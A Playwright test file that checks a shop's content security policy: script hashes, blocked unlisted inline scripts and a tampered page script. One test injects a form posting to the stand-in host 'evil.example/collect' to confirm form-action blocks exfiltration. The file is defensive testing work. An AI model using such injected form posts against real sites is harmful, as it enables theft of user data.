// The shipped content security policy: the home, a category, the login screen and a page with an
// approved back-office script all work under it and report no violation; anything else that
// tries to run inline is refused.
import { test, expect, type APIRequestContext } from '@playwright/test'
import { createHash } from 'node:crypto'
import { addFault, contentViews, resetBackend, watchPolicyViolations } from './support'

// The development back end's page with an approved script.
const SCRIPT_PAGE_SLUG = 'volantino-digitale'

/**
 * Types only the path down to `ACTIONS`. The cast below checks nothing at run time, and the parsed
 * object keeps the other fields of the answer, so a test can hand it back whole as a replacement
 * body.
 */
interface ScriptPage {
  data: { category: { metaData: { category_advanced: { ACTIONS: string } } } }
}

async function scriptPage(request: APIRequestContext): Promise<ScriptPage> {
  const answer = await request.get(`/orvo/api/category?slug=${SCRIPT_PAGE_SLUG}`)
  return (await answer.json()) as ScriptPage
}

test.beforeEach(async ({ request }) => {
  await resetBackend(request)
})

test('the shop runs under its policy with no violation, and the approved page script runs by its hash', async ({ page, request }) => {
  // Set before the first navigation. The same array is read after all the screens, so a violation
  // on any one of them fails the check further down.
  const violations = await watchPolicyViolations(page)
  const answer = await page.goto('/')
  const header = answer?.headers()['content-security-policy'] ?? ''
  const meta = (await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')) ?? ''
  const script = (await scriptPage(request)).data.category.metaData.category_advanced.ACTIONS
  // The form a policy lists an inline script by: SHA-256 of its exact text, in base64, within
  // single quotes. One changed character, even a space, gives another hash.
  const scriptHash = `'sha256-${createHash('sha256').update(script).digest('base64')}'`
  for (const policy of [meta, header]) {
    // `[^;]*` stops at the end of the directive, so the hash has to stand in `script-src` itself.
    // The last check of the loop works likewise: `unsafe-inline` is refused for scripts only,
    // `unsafe-eval` anywhere.
    expect(policy).toMatch(/script-src 'self' [^;]*'sha256-/)
    expect(policy).toContain(scriptHash)
    expect(policy).toContain("object-src 'none'")
    expect(policy).toContain("base-uri 'self'")
    expect(policy).not.toMatch(/unsafe-eval|script-src[^;]*unsafe-inline/)
  }
  // Asked of the header alone, since browsers ignore `frame-ancestors` in a meta element.
  expect(header).toContain("frame-ancestors 'self'")
  await expect(page.getByRole('link', { name: 'Brisa Shop', exact: true })).toBeVisible()
  await expect(page.locator('[id^="category-block-"]').first()).toBeVisible()

  // Only the hash changes, so the document loaded first stays, still under the policy it came
  // with.
  await page.goto('/#/frutta')
  await expect(page.getByRole('heading', { level: 1 })).toBeVisible()
  await expect(page.locator('.product-card').first()).toBeVisible()

  await page.goto('/#/login')
  await expect(page.getByRole('main').getByLabel('Indirizzo email')).toBeVisible()

  await page.goto(`/#/${SCRIPT_PAGE_SLUG}`)
  await expect(page.getByRole('heading', { name: 'Volantino digitale', level: 2 })).toBeVisible()
  await expect.poll(() => page.evaluate(() => document.documentElement.dataset.pageScript)).toBe('volantino')

  // A document of its own, loaded in full: its meta policy must equal the home's to the letter.
  await page.goto('/preview.html?category_block_id=9602')
  await expect(page.getByRole('heading', { name: 'Come possiamo aiutarti?' })).toBeVisible()
  expect(await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')).toBe(meta)
  // Has to come before the refusal provoked below, which adds to this same array.
  expect(violations).toEqual([])

  // The watch itself sees a refusal: a script the policy does not list stays out.
  await page.evaluate(() => {
    const script = document.createElement('script')
    script.textContent = 'document.documentElement.dataset.unlisted = "ran"'
    document.head.append(script)
  })
  // Reported once by each policy, the page's own and the header.
  await expect.poll(() => violations.map((v) => v.directive)).toEqual(['script-src-elem', 'script-src-elem'])
  // An inline script that is allowed runs as it is appended, so the mark would be there by now.
  expect(await page.evaluate(() => document.documentElement.dataset.unlisted)).toBeUndefined()
})

test("a form posts to the payment providers' pages, never to another host", async ({ page }) => {
  const violations = await watchPolicyViolations(page)
  const posted: string[] = []
  // Answers in the host's place, so a form the policy let through would be recorded without
  // leaving the test.
  await page.route('https://evil.example/**', (route) => {
    posted.push(route.request().url())
    return route.fulfill({ status: 200, contentType: 'text/html', body: '<p>preso</p>' })
  })
  await page.goto('/')
  await expect(page.getByRole('link', { name: 'Brisa Shop', exact: true })).toBeVisible()
  await page.evaluate(() => {
    const form = document.createElement('form')
    form.method = 'post'
    form.action = 'https://evil.example/collect'
    document.body.append(form)
    form.submit()
  })
  await expect.poll(() => violations.map((v) => v.directive)).toContain('form-action')
  // Read after the violation has been reported, so the list is not empty merely because the post
  // is still to come.
  expect(posted).toEqual([])
})

test('a changed page script under an approved page is not run', async ({ page, request }) => {
  const body = await scriptPage(request)
  const approved = body.data.category.metaData.category_advanced
  // Replaces the first match only, which is enough to change the hash while the page keeps its
  // slug.
  approved.ACTIONS = approved.ACTIONS.replace('volantino', 'cambiato')
  await addFault(request, { path: '/orvo/api/category', body, times: 0 })
  await page.goto(`/#/${SCRIPT_PAGE_SLUG}`)
  await expect(page.getByRole('heading', { name: 'Volantino digitale', level: 2 })).toBeVisible()
  // The route guard runs the page's script before it writes the navigation's page view.
  await expect.poll(async () => (await contentViews(page)).map((view) => view['content-name'])).toContain(`/${SCRIPT_PAGE_SLUG}`)
  expect(await page.evaluate(() => document.documentElement.dataset.pageScript)).toBeUndefined()
})
